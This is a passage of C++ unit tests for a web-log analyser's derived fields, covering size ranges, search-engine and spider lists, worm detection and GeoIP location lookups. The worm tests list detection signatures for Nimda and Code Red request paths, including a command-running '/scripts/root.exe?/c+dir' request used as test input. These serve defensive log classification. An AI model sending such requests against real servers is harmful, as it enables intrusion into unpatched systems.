  EXPECT_STREQ(entry.field_value(r.ctx(), r.field("worm")), "Nimda");
  // Setting the page unsets the worm derived from it, so the read after this goes through the
  // derivation again and does not hand out a stored value.
  entry.set_field_checked(r.ctx(), r.field("page"), "/index.html");
  EXPECT_FALSE(entry.is_field_set(r.field("worm")));
  EXPECT_STREQ(entry.field_value(r.ctx(), r.field("worm")), "Nimda");
  EXPECT_FALSE(has_error(r.ctx())) << r.error_text();
}

// A language text is stored as plain (handed out without post-processing)
// only where post-processing would leave it as it is.
TEST(DerivedFields, LanguageTextsArePlainOnlyWithoutQuotesEscapesOrEmptiness) {
  // The quotes matter in a pair at both ends: one at the start or at the end alone leaves a text
  // plain. A text that is a single quote counts as both ends and is not plain; the location tests
  // show one reading "(empty)". A percent sign rules a text out even where no escape follows, as
  // in "100%".
  const std::pair<const char*, bool> cases[] = {
      {"(not a spider)", true}, {"x", true},        {"\"quoted\"", false}, {"\"", false},
      {"\"open", true},         {"close\"", true}, {"100%", false},       {"", false},
  };
  for (const auto& [text, plain] : cases) {
    // A new object for each text, so the flag is what this one assign worked out and nothing left
    // from the text before.
    derived_field_text derived;
    derived.assign(text);
    EXPECT_EQ(derived.plain, plain) << text;
  }
}

// Exact to 2^64 - 1, leading zeros included; a longer number saturates.
TEST(DerivedFields, TransferSizesAreExactUpToTheLimit) {
  // Nineteen digits fit into 64 bits whatever they are, twenty may not, so the cases lie on both
  // sides of that length. 18446744073709551615 is the largest value and the number after it
  // saturates. Leading zeros must not count towards the length, or the 24 digits that mean 42
  // would saturate as well. Anything that is not a digit makes the whole size 0, also at the very
  // end.
  const std::pair<const char*, uint64_t> cases[] = {
      {"0", 0},
      {"1234567890123456789", 1234567890123456789ull},
      {"9999999999999999999", 9999999999999999999ull},
      {"10000000000000000000", 10000000000000000000ull},
      {"18446744073709551615", UINT64_MAX},
      {"18446744073709551616", UINT64_MAX},
      {"99999999999999999999", UINT64_MAX},
      {"000000000000000000000042", 42},
      {"123456789012345678x", 0},
      {"1234567890123456789x", 0},
      {"", 0},
  };
  for (const auto& [size, value] : cases) EXPECT_EQ(transfer_size_value(size), value) << size;
}

TEST(DerivedFields, SizeRanges) {
  derived_run r;
  // A range includes its lower bound and not its upper one: 9 and 10 fall into different ranges,
  // as do 1023 and 1024, since k, M and G are powers of 1024. "-", an empty size and "1,024" count
  // as 0. In 32 bits 4294967296 would wrap to 0 and read "0 - 10 bytes", and 5000000000 would wrap
  // to 705032704 and read "100M - 1G".
  const std::pair<const char*, const char*> cases[] = {
      {"9", "0 - 10 bytes"},           {"10", "10 bytes - 100 bytes"},  {"1023", "100 bytes - 1k"},
      {"1024", "1k - 10k"},            {"1073741823", "100M - 1G"},     {"1073741824", "more than 1G"},
      {"-", "0 - 10 bytes"},           {"", "0 - 10 bytes"},            {"1,024", "0 - 10 bytes"},
      // Sizes of 4 GiB and more neither wrap nor overflow.
      {"4294967296", "more than 1G"},  {"5000000000", "more than 1G"},
      {"99999999999999999999999", "more than 1G"},
  };
  for (const auto& [size, range] : cases) EXPECT_STREQ(size_range_label(size), range) << size;
  // The same ranges once more through a whole log line, where the size passes through the parser
  // before it is labelled.
  line_parts parts;
  parts.size = "2326";
  EXPECT_EQ(r.value(parts, "size range"), "1k - 10k");
  parts.size = "-";
  EXPECT_EQ(r.value(parts, "size range"), "0 - 10 bytes");
  parts.size = "5000000000";
  EXPECT_EQ(r.value(parts, "size range"), "more than 1G");
}

TEST(DerivedFields, EachDerivationWritesItsDebugLine) {
  derived_run r;
  // Added to the flags already set, so the other settings of the run stay as they are.
  r.ctx()->config->verbose |= console_progress;
  std::ostringstream console;
  std::streambuf* saved = nullptr;
  // The context writes its console through console_stream.
  ASSERT_TRUE(r.ctx()->console_stream);
  // The stream stays and just its buffer is exchanged. The old one is kept because it has to go
  // back before this test ends.
  saved = r.ctx()->console_stream->rdbuf(console.rdbuf());
  // Only the browser is asked for, yet both debug lines are expected: deriving it works out the
  // operating system too.
  r.value(with_agent("Mozilla/4.0 (compatible; MSIE 6.0; Windows NT 5.1)"), "web browser");
  // Flushed while the test's buffer is still in place, then the old buffer is put back. The string
  // stream is destroyed before the run, so a context left with its buffer would write into memory
  // that is gone.
  r.ctx()->console_stream->flush();
  r.ctx()->console_stream->rdbuf(saved);
  std::string text = console.str();
  EXPECT_NE(text.find("Found operating system field: Windows XP"), std::string::npos) << text;
  EXPECT_NE(text.find("Found web browser field: Internet Explorer/6.0"), std::string::npos) << text;
}

// ---- the lists in the data directory

namespace {

// Read in binary so that contents compare byte for byte. A file that cannot be opened gives an
// empty text, which looks the same as an empty file; the tests that ask whether a file is there
// use exists for that.
std::string read_file(const std::string& path) {
  std::ifstream in(path, std::ios::binary);
  std::stringstream content;
  content << in.rdbuf();
  return content.str();
}

// Replaces whatever the file held. The stream is a temporary and closes at the end of the
// statement, so the text is complete on disk before the next line of a test runs. A failed write
// is not reported here and would show in the checks that follow.
void write_file(const std::string& path, const std::string& text) {
  std::ofstream(path, std::ios::binary) << text;
}

// The definitions of a compiled-in list: one a line, besides comments and
// blank lines.
size_t default_definition_count(const char* data_name) {
  const data_file* compiled = find_data_file(data_name);
  size_t count = 0;
  for (unsigned long i = 0; compiled && i < compiled->line_count; ++i) {
    const char* line = compiled->lines[i];
    if (line[0] != '\0' && line[0] != '#') ++count;
  }
  return count;
}

}  // namespace

TEST(SearchEngineLists, WrittenFromTheDefaultsWhenMissingAndReadOncePerRun) {
  derived_run r;
  // Building the run and its profile writes no list. Each one is made when a derivation first
  // needs it, so none of the files may exist yet.
  for (const char* name : {"SearchEngines", "Spiders", "Worms"}) {
    EXPECT_FALSE(std::filesystem::exists(r.data.file(name))) << name;
  }
  // A referrer without "?" does not even load the search-engine list.
  EXPECT_EQ(r.value(line_parts(), "search engine"), "(no search engine)");
  EXPECT_FALSE(std::filesystem::exists(r.data.file("SearchEngines")));

  // One line that needs all three lists: a referrer with "?", an agent and a page. The three reads
  // below load and write one list each.
  line_parts parts = with_agent("Mozilla/5.0 (compatible; Googlebot/2.1)");
  parts.referrer = "https://www.bing.com/search?q=x";
  EXPECT_EQ(r.value(parts, "search engine"), "Bing");
  EXPECT_EQ(r.value(parts, "spider"), "Googlebot");
  EXPECT_EQ(r.value(parts, "worm"), "(not a worm)");
  // The written file is compared with the compiled lines, each followed by a newline. Comments
  // must be carried over as well; the last check makes sure that the list has some, so the
  // comparison covers them.
  for (const auto& [name, data] : {std::pair{"SearchEngines", "lists/SearchEngines.txt"},
                                   std::pair{"Spiders", "lists/Spiders.txt"}, std::pair{"Worms", "lists/Worms.txt"}}) {
    const data_file* compiled = find_data_file(data);
    // Ends the test here, because the pointer is dereferenced two lines on.
    ASSERT_NE(compiled, nullptr) << data;
    std::string expected;
    for (unsigned long i = 0; i < compiled->line_count; ++i) expected += std::string(compiled->lines[i]) + "\n";
    EXPECT_EQ(read_file(r.data.file(name)), expected) << name;
    EXPECT_NE(expected.find("# "), std::string::npos) << name;
  }
  // Every active row of the defaults became a definition.
  globals_struct* run = r.ctx()->run_state;
  EXPECT_EQ(run->search_engine_definitions.size(), default_definition_count("lists/SearchEngines.txt"));
  EXPECT_EQ(run->spider_definitions.size(), default_definition_count("lists/Spiders.txt"));
  EXPECT_EQ(run->worm_definitions.size(), default_definition_count("lists/Worms.txt"));

  // Within the run the list stays as loaded.
  write_file(r.data.file("Spiders"), "Other Googlebot\n");
  // Were the file read again for this line, the agent would be called "Other".
  EXPECT_EQ(r.value(parts, "spider"), "Googlebot");
  EXPECT_FALSE(has_error(r.ctx())) << r.error_text();
}

TEST(SearchEngineLists, EditedFilesAreHonouredAndNeverOverwritten) {
  derived_run r;
  // Quotes hold a name with a blank together as one word. A comment line above the row checks that
  // it is skipped and not taken for a name.
  const std::string spiders = "# ours\n\"Our Monitor\" \"probe-agent\"\n";
  // A row has a name, a text to look for in the referrer, and an expression whose bracketed group
  // is the phrase. Here the group catches "Quarterly+Report", which is then normalised to
  // "quarterly report".
  const std::string engines = "Intranet intranet.example \"^https?://intranet\\.example/find[?]term=([^&]*)\"\n";
  const std::string worms = "# nothing to report\n";
  // All three files have to be there before the first value is read, since a list is loaded once
  // and a missing one is written from the defaults.
  write_file(r.data.file("Spiders"), spiders);
  write_file(r.data.file("SearchEngines"), engines);
  write_file(r.data.file("Worms"), worms);

  line_parts parts = with_agent("probe-agent/1.0");
  parts.referrer = "http://intranet.example/find?term=Quarterly+Report";
  parts.page = "/scripts/root.exe?/c+dir";
  EXPECT_EQ(r.value(parts, "spider"), "Our Monitor");
  EXPECT_EQ(r.value(parts, "search engine"), "Intranet");
  EXPECT_EQ(r.value(parts, "search phrase"), "quarterly report");
  EXPECT_EQ(r.value(parts, "worm"), "(not a worm)");  // a list of only comments matches nothing
  // An edited list stands alone. The defaults are not added to it, so an agent they would
  // recognise is no spider in this run.
  EXPECT_EQ(r.value(with_agent("Mozilla/5.0 (compatible; Googlebot/2.1)"), "spider"), "(not a spider)");
  EXPECT_FALSE(has_error(r.ctx())) << r.error_text();
  // Compared after the lists have been loaded and used, which is when a default list would have
  // been written over them.
  EXPECT_EQ(read_file(r.data.file("Spiders")), spiders);
  EXPECT_EQ(read_file(r.data.file("SearchEngines")), engines);
  EXPECT_EQ(read_file(r.data.file("Worms")), worms);
}

TEST(SearchEngineLists, BrokenFilesStopTheDerivationAndAreTriedAgain) {
  struct broken_case {
    const char* file;
    const char* text;
    const char* field;
    const char* error;
    const char* param1;
  };
  // In the first case a good row comes before the incomplete one, and the error still stops the
  // derivation and names "Last", the row it is about. In the second the bracket of the expression
  // is never closed. The worm case is a single line of three words: the first two make a row and
  // the third starts another that has no text, so rows are made of words and not of lines.
  const broken_case cases[] = {
      {"SearchEngines", "Good g. \"g\\.([^&]*)\"\nLast lastengine.example", "search engine",
       "{ERROR_MISSING_SEARCH_ENGINE_REGEXP}", "Last"},
      {"SearchEngines", "Broken broken. \"([^&]*\"", "search phrase", "{ERROR_COMPILING_SEARCH_ENGINE_REGEXP}",
       "Broken"},
      {"Spiders", "Alone", "spider", "{ERROR_MISSING_SPIDER_SUBSTRING}", "Alone"},
      {"Worms", "Nimda /scripts/root.exe Lonely", "worm", "{ERROR_MISSING_WORM_SUBSTRING}", "Lonely"},
  };
  for (const broken_case& c : cases) {
    derived_run r;
    write_file(r.data.file(c.file), c.text);
    line_parts parts = with_agent("x/1");
    // The "?" is needed: without it the search-engine list would not be loaded, and its two broken
    // files would go unnoticed.
    parts.referrer = "http://g.example/?q=x";
    log_entry entry(r.ctx(), combined_line(parts));
    entry.field_value(r.ctx(), r.field(c.field));
    ASSERT_TRUE(has_error(r.ctx())) << c.text;
    EXPECT_EQ(r.error_text(), c.error) << c.text;
    EXPECT_EQ(get_language_text(r.ctx(), "PARAM1").str(), c.param1) << c.text;
    // The field stays unset after the failure, so nothing that looks like an answer is left in the
    // entry.
    EXPECT_FALSE(entry.is_field_set(r.field(c.field))) << c.text;

    // Mended, the file is read by the next derivation of the same run.
    clear_error_state(r.ctx());
    // A list with no rows is a valid one, so the value that follows is the text for "nothing
    // found". It is not empty, and that is all the check asks. The new contents are seen because a
    // failed load does not count as the one load of the run.
    write_file(r.data.file(c.file), "# mended\n");
    EXPECT_NE(r.value(parts, c.field), "") << c.text;
    EXPECT_FALSE(has_error(r.ctx())) << r.error_text();
  }
}

TEST(SearchEngineLists, UncreatableListFileIsAnError) {
  derived_run r;
  std::filesystem::create_directory(r.data.file("Spiders"));  // a folder where the file belongs
  log_entry entry(r.ctx(), combined_line(with_agent("x/1")));
  entry.field_value(r.ctx(), r.field("spider"));
  EXPECT_EQ(r.error_text(), "{ERROR_CONFIG_FILE_IS_DIRECTORY}");
  // The first error has to be cleared, or it would still be set when the second one is checked.
  clear_error_state(r.ctx());

  // The directory changes in the middle of the run, which still takes effect for worms because
  // that list has not been loaded yet. Its parent does not exist, so the file can be neither read
  // nor created, and the error names the full path.
  set_info_directory((r.data.path + "/missing/parent/").c_str());
  entry.assign_line(r.ctx(), combined_line(with_agent("x/1")));
  entry.field_value(r.ctx(), r.field("worm"));
  EXPECT_EQ(r.error_text(), "{ERROR_READ_FILE}");
  EXPECT_EQ(get_language_text(r.ctx(), "PARAM1").str(), r.data.path + "/missing/parent/Worms");
}

TEST(SearchEngineLists, ThreadsLoadAListOnce) {
  derived_run r;
  std::vector<std::thread> threads;
  // Given its full size before the threads start, and each thread writes just its own element. The
  // vector is never moved while they run, so no lock is needed for it.
  std::vector<std::string> names(8);
  for (size_t i = 0; i < names.size(); ++i) {
    threads.emplace_back([&r, &names, i] {
      // Each thread has a context of its own on the shared run and configuration. The list belongs
      // to the run, so all eight contexts meet at the first load.
      thread_struct ctx(r.t->run.get(), r.t->config.get());
      int32_t found = find_spider_position(&ctx, "Mozilla/5.0 (compatible; bingbot/2.0)");
      // Says what went wrong where no spider was found, so a failing comparison shows the error
      // text or "(none)" and not just an empty name.
      names[i] = found >= 0            ? ctx.run_state->spider_definitions[size_t(found)]->name.str()
                 : has_error(&ctx) ? ctx.error_stream.str()
                                   : "(none)";
    });
  }
  // The names are read only after all threads have ended, which makes their writes visible here.
  for (std::thread& thread : threads) thread.join();
  for (const std::string& name : names) EXPECT_EQ(name, "bingbot");
  // Two loads into the same list would leave more definitions than the compiled list has rows.
  EXPECT_EQ(r.ctx()->run_state->spider_definitions.size(), default_definition_count("lists/Spiders.txt"));
}

// The rows every installation starts with, in their order (rows of today
// follow them).
TEST(SearchEngineLists, DefaultsBeginWithTheClassicRowsInOrder) {
  derived_run r;
  thread_struct* ctx = r.ctx();
  // Loaded directly and not through a line, so the test needs no referrer, agent or page that
  // would bring each list in.
  load_search_engine_definitions(ctx);
  load_spider_definitions(ctx);
  load_worm_definitions(ctx);
  ASSERT_FALSE(has_error(ctx)) << r.error_text();
  globals_struct* run = ctx->run_state;

  // Names repeat because an engine may have several rows. The order is part of the behaviour:
  // WebCrawler has to stand before MetaCrawler and InfoSpace before Dogpile, whose hosts they
  // share in the referrers tested above.
  const char* const engines[] = {
      "Yahoo",       "Lycos",          "WebCrawler",      "WebCrawler",      "WebCrawler",    "Excite",
      "HotBot",      "HotBot",         "Overture",        "Goto",            "Search.com",    "AltaVista",
      "InfoSeek",    "Snap",           "NBCi",            "AskJeeves",       "NorthernLight", "MetaCrawler",
      "Google",      "Google",         "Netscape Search", "Netscape Search", "AOL Search",    "AOL Search",
      "MSN Search",  "MSN Search",     "iWon",            "InfoSpace",       "Dogpile",       "All The Web",
      "Mamma",       "LookSmart",      "Ah-ha",           "FindWhat",        "Eureka",
  };
  // At least this many and not exactly as many, since further rows may follow. It also ends the
  // test before the loop could index past the end.
  ASSERT_GE(run->search_engine_definitions.size(), std::size(engines));
  for (size_t i = 0; i < std::size(engines); ++i) {
    EXPECT_EQ(run->search_engine_definitions[i]->name.str(), engines[i]) << i;
  }

  // Name and search text of each row. The first match wins, so moving a row can change answers:
  // "ysearch" must stay ahead of "Slurp", and the short "Search" takes any agent containing it
  // that no earlier row has claimed.
  const std::pair<const char*, const char*> spiders[] = {
      {"Internet Explorer Crawler", "MSIECrawler"}, {"MSN Robot", "msnbot"},
      {"Yahoo Slurp", "ysearch"},                   {"Wget", "Wget"},
      {"Atomz.com", "Atomz"},                       {"NetMechanic", "NetMechanic"},
      {"Inktomi Slurp", "Slurp"},                   {"Inktomi Search", "Search"},
      {"Northern Light Gulliver", "Northern Light Gulliver"}, {"Googlebot", "Googlebot"},
      {"Scooter", "Scooter"},                       {"LinkWalker", "LinkWalker"},
      {"WWWC", "WWWC"},                             {"Lycos", "Lycos"},
      {"Powermarks", "Powermarks"},                 {"arks", "arks"},
      {"Digital Integrity Robot", "Digital Integrity Robot"}, {"ArchitextSpider", "ArchitextSpider"},
      {"Voyager", "Voyager"},                       {"XYLEME Robot", "cosmos"},
      {"Collective or e-collector", "LWP"},         {"Griffon", "Griffon"},
      {"Walhello appie", "Walhello appie"},         {"larbin", "larbin"},
      {"TITAN", "TITAN"},                           {"ht://Dig", "htdig"},
      {"Iron33", "Iron33"},                         {"moget", "moget"},
      {"Openfind data gatherer", "Openfind data gatherer"}, {"SpiderMan", "SpiderMan"},
      {"marvin/infoseek", "marvin"},                {"Robozilla", "Robozilla"},
      {"TeomaTechnologies", "teoma_agent1"},        {"URL Spider Pro", "URL Spider Pro"},
      {"Checkbot", "Checkbot"},                     {"Big Brother", "Big Brother"},
      {"test-url", "test-url"},                     {"WebTrends", "WebTrends"},
      {"PortalB Spider", "PortalB Spider"},         {"FAST-WebCrawler", "FAST-WebCrawler"},
      {"Digimarc MarcSpider", "Digimarc WebReader"}, {"Digimarc WebReader", "Digimarc WebReader"},
      {"Infoseek Sidewinder", "Infoseek Sidewinder"}, {"Teleport Pro", "Teleport Pro"},
      {"Telesoft", "Telesoft"},                     {"Web Downloader", "Web Downloader"},
      {"WebBandit Web Spider", "WebBandit Web Spider"}, {"BlitzBOT", "BlitzBOT"},
      {"bumblebee", "bumblebee"},                   {"WebBandit Web Spider", "WebBandit Web Spider"},
      {"StackRambler", "StackRambler"},             {"Yandex", "Yandex"},
      {"Aport", "Aport Registration Robot"},        {"Commission Junction Spider", "CJNetworkQuality"},
  };
  // The array takes its size from the rows listed, so a row lost from the table would simply not
  // be tested. This turns such a loss into a compile error.
  static_assert(std::size(spiders) == 54);
  ASSERT_GE(run->spider_definitions.size(), std::size(spiders));
  for (size_t i = 0; i < std::size(spiders); ++i) {
    EXPECT_EQ(run->spider_definitions[i]->name.str(), spiders[i].first) << i;
    EXPECT_EQ(run->spider_definitions[i]->match_text.str(), spiders[i].second) << i;
  }

  // Here the last match wins, so the order works the other way round from the spiders.
  // "/_vti_bin/shtml.exe/_vti_rpc" follows the SharePoint rows, and a page holding both texts is
  // therefore "unknown".
  const std::pair<const char*, const char*> worms[] = {
      {"Nimda", "/scripts/root.exe"},       {"Nimda", "/MSADC/root.exe"},
      {"Nimda", "/scripts/Admin.dll"},      {"Nimda", "/MSADC/Admin.dll"},
      {"Nimda", "/c/Admin.dll"},            {"Nimda", "../Admin.dll"},
      {"Nimda", "/winnt/system32/cmd.exe"}, {"Code Red", "/default.ida?"},
      {"Code Red", "/NULL.idq"},            {"SharePoint", "/MSOffice/cltreq.asp?"},
      {"SharePoint", "/_vti_bin/owssvr.dll?"}, {"unknown", "/_vti_inf.html"},
      {"unknown", "/_vti_bin/shtml.exe/_vti_rpc"}, {"IIS WebDav Exploit", "x02\\xb1\\x02\\xb1"},
  };
  ASSERT_GE(run->worm_definitions.size(), std::size(worms));
  for (size_t i = 0; i < std::size(worms); ++i) {
    EXPECT_EQ(run->worm_definitions[i]->name.str(), worms[i].first) << i;
    EXPECT_EQ(run->worm_definitions[i]->match_text.str(), worms[i].second) << i;
  }
}

// ---- location

namespace {

// The four location fields of one line as copies that outlive the entry they were read from.
struct location_values {
  std::string country, region, city, location;
};

// Reads all four location fields of one line. Errors are not checked here, so a caller that
// expects none has to ask has_error itself. The optional address stands for the one kept when a
// DNS look-up replaced the host by its name.
location_values location_of(derived_run& r, const std::string& host, const char* original_address = "") {
  line_parts parts;
  parts.host = host;
  log_entry entry(r.ctx(), combined_line(parts));
  // Set after the entry has been built and before any location field is read, because the first
  // such read already does the look-up. The copy is cut to the size of the member and always ends
  // in a NUL.
  std::snprintf(entry.original_address, sizeof entry.original_address, "%s", original_address);
  // Values in braces are evaluated from left to right, so the fields are read in the order
  // country, region, city, location, and each is copied into a string before the next read.
  location_values values{entry.field_value(r.ctx(), r.field("country")),
                         entry.field_value(r.ctx(), r.field("region")), entry.field_value(r.ctx(), r.field("city")),
                         entry.field_value(r.ctx(), r.field("location"))};
  return values;
}

}  // namespace

TEST(Location, WithoutTheDatabaseFileLocationsAreUnknown) {
  derived_run r;
  // The option must be on for this test to say anything: with it off the same "Unknown" texts come
  // out without the file being looked for.
  ASSERT_TRUE(r.ctx()->config->look_up_location_with_geoip);
  location_values values = location_of(r, "10.1.2.3");
  EXPECT_EQ(values.country, "Unknown");
  EXPECT_EQ(values.region, "Unknown");
  EXPECT_EQ(values.city, "Unknown");
  // The unknown text stands twice in the whole location, not once for each of the three parts.
  EXPECT_EQ(values.location, "Unknown/Unknown");
  // A missing file is a normal state and not an error. The context notes it in geoip_unavailable
  // and does not look again, which is what the last lines rely on.
  EXPECT_FALSE(has_error(r.ctx())) << r.error_text();
  EXPECT_TRUE(r.ctx()->geoip_unavailable);
  // A file put there later is not used by this context.
  write_file(r.data.file(geoip_database_file_name), city_database(sample_cities));
  EXPECT_EQ(location_of(r, "10.1.2.3").country, "Unknown");
}

TEST(Location, OptionOffLeavesTheDatabaseAlone) {
  derived_run r;
  // Contents the library would refuse. If the file were opened in spite of the option, the
  // derivation would end in an error, so the absence of one below shows that it was left alone.
  write_file(r.data.file(geoip_database_file_name), "not a database");
  r.t->profile("look_up_location_with_geoip false");
  location_values values = location_of(r, "10.1.2.3");
  EXPECT_EQ(values.location, "Unknown/Unknown");
  // With the option off a host name reads "Unknown" too, and not the text about its not being an
  // IP.
  EXPECT_EQ(location_of(r, "host.example.com").country, "Unknown");
  EXPECT_FALSE(has_error(r.ctx())) << r.error_text();
  EXPECT_FALSE(r.ctx()->geoip_database);
}

TEST(Location, CountryRegionAndCityFromTheDatabase) {
  derived_run r;
  // Put in place before the first look-up, since a context that has once missed the file does not
  // use it afterwards.
  write_file(r.data.file(geoip_database_file_name), city_database(sample_cities));
  struct location_case {
    const char* host;
    const char* original_address;
    location_values expected;
  };
  const char* no_ip = "(unavailable -- not an IP)";
  // A region code without a name stands as it is, as 99 does. An unknown region and the code 00
  // are left out of the whole location, giving "France/Paris" and "United Kingdom/London",
  // although the region field itself still reads "Unknown" or "00". A host that is no address gets
  // its own text in every part, three times in the whole. An address that is not in the file reads
  // as it would without one.
  const location_case cases[] = {
      {"10.1.2.3", "", {"Germany", "Bayern", "Munich", "Germany/Bayern/Munich"}},
      {"10.1.2.4", "", {"Germany", "99", "Nowhere", "Germany/99/Nowhere"}},
      {"10.1.2.5", "", {"France", "Unknown", "Paris", "France/Paris"}},
      {"10.1.2.6", "", {"United Kingdom", "00", "London", "United Kingdom/London"}},
      {"192.0.2.7", "", {"United States", "California", "San Jose", "United States/California/San Jose"}},
      // States also by their FIPS numbers.
      {"192.0.2.8", "", {"United States", "California", "Fresno", "United States/California/Fresno"}},
      {"10.9.9.9", "", {"Unknown", "Unknown", "Unknown", "Unknown/Unknown"}},
      {"host.example.com", "", {no_ip, no_ip, no_ip, std::string(no_ip) + "/" + no_ip + "/" + no_ip}},
      // After a DNS look-up the kept address is looked up.
      {"munich-host.example.de", "10.1.2.3", {"Germany", "Bayern", "Munich", "Germany/Bayern/Munich"}},
  };
  for (const location_case& c : cases) {
    location_values values = location_of(r, c.host, c.original_address);
    EXPECT_EQ(values.country, c.expected.country) << c.host;
    EXPECT_EQ(values.region, c.expected.region) << c.host;
    EXPECT_EQ(values.city, c.expected.city) << c.host;
    EXPECT_EQ(values.location, c.expected.location) << c.host;
  }
  EXPECT_FALSE(has_error(r.ctx())) << r.error_text();
  // Codes are two characters, and "021" is refused although it starts with a known one. A state of
  // the US is found by its letters as well as by its number, so "CA" and "06" name the same one.
  // Null means that there is no name; the region field then shows the code.
  EXPECT_STREQ(geoip_region_name("DE", "02"), "Bayern");
  EXPECT_STREQ(geoip_region_name("US", "CA"), "California");
  EXPECT_STREQ(geoip_region_name("US", "06"), "California");
  EXPECT_STREQ(geoip_region_name("FR", "C1"), "Alsace");
  EXPECT_EQ(geoip_region_name("DE", "99"), nullptr);
  EXPECT_EQ(geoip_region_name("DE", "021"), nullptr);
}

// Most location parts are language texts stored without a look at them;
// a part from the database that holds an escape is still decoded, alone and
// in the whole location, whichever part holds it.
TEST(Location, PartsThatHoldAnEscapeAreDecodedAloneAndInTheWhole) {
  derived_run r;
  // Each row holds an address, a country code, a region code and a city. The escapes sit in the
  // city or, in the last row, in the region: "%41" is no known code, so it is stored as it is and
  // decoded to A, alone and inside "Germany/A/Bonn".
  write_file(r.data.file(geoip_database_file_name),
             city_database({{"10.1.2.3", "DE", "02", "M%C3%BCnchen"},
                            {"10.1.2.5", "FR", "", "Saint%20Denis"},
                            {"10.1.2.6", "GB", "00", "St%20Albans"},
                            {"10.1.2.7", "DE", "99", "Nowhere"},
                            {"10.1.2.8", "DE", "%41", "Bonn"}}));
  const std::pair<const char*, location_values> cases[] = {
      {"10.1.2.3", {"Germany", "Bayern", "M\xC3\xBCnchen", "Germany/Bayern/M\xC3\xBCnchen"}},
      {"10.1.2.5", {"France", "Unknown", "Saint Denis", "France/Saint Denis"}},
      {"10.1.2.6", {"United Kingdom", "00", "St Albans", "United Kingdom/St Albans"}},
      {"10.1.2.7", {"Germany", "99", "Nowhere", "Germany/99/Nowhere"}},
      {"10.1.2.8", {"Germany", "A", "Bonn", "Germany/A/Bonn"}},
      {"10.9.9.9", {"Unknown", "Unknown", "Unknown", "Unknown/Unknown"}},
  };
  // One entry for every line, each read twice: the second read stores into
  // the buffers the first one made, without a look at the text.
  line_parts parts;
  log_entry entry(r.ctx(), combined_line(parts));
  for (const auto& [host, expected] : cases) {
    for (int read = 0; read < 2; ++read) {
      parts.host = host;
      // The new line drops what was derived for the one before, so all four fields are worked out
      // anew. The rows switch between texts with and without an escape, so a mark left over from
      // the previous host would show as a wrong value.
      entry.assign_line(r.ctx(), combined_line(parts));
      EXPECT_EQ(entry.field_value(r.ctx(), r.field("country")), expected.country) << host;
      EXPECT_EQ(entry.field_value(r.ctx(), r.field("region")), expected.region) << host;
      EXPECT_EQ(entry.field_value(r.ctx(), r.field("city")), expected.city) << host;
      EXPECT_EQ(entry.field_value(r.ctx(), r.field("location")), expected.location) << host;
    }
  }
  EXPECT_FALSE(has_error(r.ctx())) << r.error_text();
}

// A location not found is the unknown text in every part and twice in the
// whole, post-processed as any other text where it is not plain.
TEST(Location, AnUnknownTextThatIsNotPlainIsPostProcessedInEveryPart) {
  // Post-processing works on the whole location as one text. "far away" in quotes loses them in
  // each part, but the whole is "far away"/"far away" with four quotes, and just the outermost two
  // go. A lone quote makes a part empty, shown as "(empty)", while the whole is a slash between
  // two quotes and keeps the slash.
  const std::pair<const char*, location_values> cases[] = {
      {"Unknown", {"Unknown", "Unknown", "Unknown", "Unknown/Unknown"}},
      {"Un%41known", {"UnAknown", "UnAknown", "UnAknown", "UnAknown/UnAknown"}},
      {"\"far away\"", {"far away", "far away", "far away", "far away\"/\"far away"}},
      {"\"", {"(empty)", "(empty)", "(empty)", "/"}},
  };
  // Run without the file and with a file that lacks this address. Both ways of not finding a
  // location must give the same texts.
  for (bool database : {false, true}) {
    for (const auto& [unknown, expected] : cases) {
      derived_run r;
      if (database) write_file(r.data.file(geoip_database_file_name), city_database(sample_cities));
      // Set before the first derivation, so every location in this run uses the changed text.
      set_language_variable(r.ctx(), "UNKNOWN_COUNTRY", unknown);
      line_parts parts;
      parts.host = "10.9.9.9";
      log_entry entry(r.ctx(), combined_line(parts));
      // The second line stores into the buffers the first one made.
      for (int line = 0; line < 2; ++line) {
        entry.assign_line(r.ctx(), combined_line(parts));
        EXPECT_EQ(entry.field_value(r.ctx(), r.field("country")), expected.country) << unknown;
        EXPECT_EQ(entry.field_value(r.ctx(), r.field("region")), expected.region) << unknown;
        EXPECT_EQ(entry.field_value(r.ctx(), r.field("city")), expected.city) << unknown;
        EXPECT_EQ(entry.field_value(r.ctx(), r.field("location")), expected.location) << unknown;
      }
      EXPECT_FALSE(has_error(r.ctx())) << r.error_text();
    }
  }
}

TEST(Location, AFolderInPlaceOfTheDatabaseIsAnError) {
  derived_run r;
  std::string path = r.data.file(geoip_database_file_name);
  std::filesystem::create_directory(path);
  // The library itself refuses a folder; the location derivation says so.
  ASSERT_EQ(GeoIP_open(path.c_str(), GEOIP_MEMORY_CACHE | GEOIP_SILENCE), nullptr);
  line_parts parts;
  parts.host = "10.1.2.3";
  log_entry entry(r.ctx(), combined_line(parts));
  // Unlike a missing file, something that is there and cannot be opened is an error, and the field
  // stays unset.
  entry.field_value(r.ctx(), r.field("location"));
  EXPECT_EQ(r.error_text(), "{ERROR_OPEN_GEOIP}");
  EXPECT_EQ(get_language_text(r.ctx(), "PARAM1").str(), path);
  EXPECT_FALSE(entry.is_field_set(r.field("location")));
}

TEST(Location, AFileThatIsNoCityDatabaseIsAnErrorTriedAgain) {
  derived_run r;
  write_file(r.data.file(geoip_database_file_name), "this is not a GeoIP database at all\n");
  line_parts parts;
  parts.host = "10.1.2.3";
  log_entry entry(r.ctx(), combined_line(parts));
  entry.field_value(r.ctx(), r.field("country"));
  EXPECT_EQ(r.error_text(), "{ERROR_OPEN_GEOIP}");
  EXPECT_EQ(get_language_text(r.ctx(), "PARAM1").str(), r.data.file(geoip_database_file_name));
  // The mark for a missing file is not set by a file that fails to open, so the same context tries
  // again. Once the error is cleared and the file replaced, the next entry finds Munich.
  EXPECT_FALSE(r.ctx()->geoip_unavailable);

  clear_error_state(r.ctx());
  write_file(r.data.file(geoip_database_file_name), city_database(sample_cities));
  EXPECT_EQ(location_of(r, "10.1.2.3").city, "Munich");
}

namespace {

// A run whose console is kept, and what its data directory holds.
struct console_run : derived_run {
  // The context's own console stream is replaced by one that keeps its text, from the start of the
  // run.
  console_run() { ctx()->console_stream = std::make_unique<std::ostringstream>(); }
  // The download server is configured through a language variable. A run that never calls this has
  // none, and prepare_geoip_database then reports that no server is set.
  void use_server(const std::string& host) { set_language_variable(ctx(), "GEOIP_DOWNLOAD_SERVER", host); }
  // The cast holds because the constructor installed a string stream. A test that put another kind
  // of stream into the context could not use this.
  std::string console() { return static_cast<std::ostringstream&>(*ctx()->console_stream).str(); }
  // The files of the data directory, hidden ones included, without the
  // lists the location runs write aside.
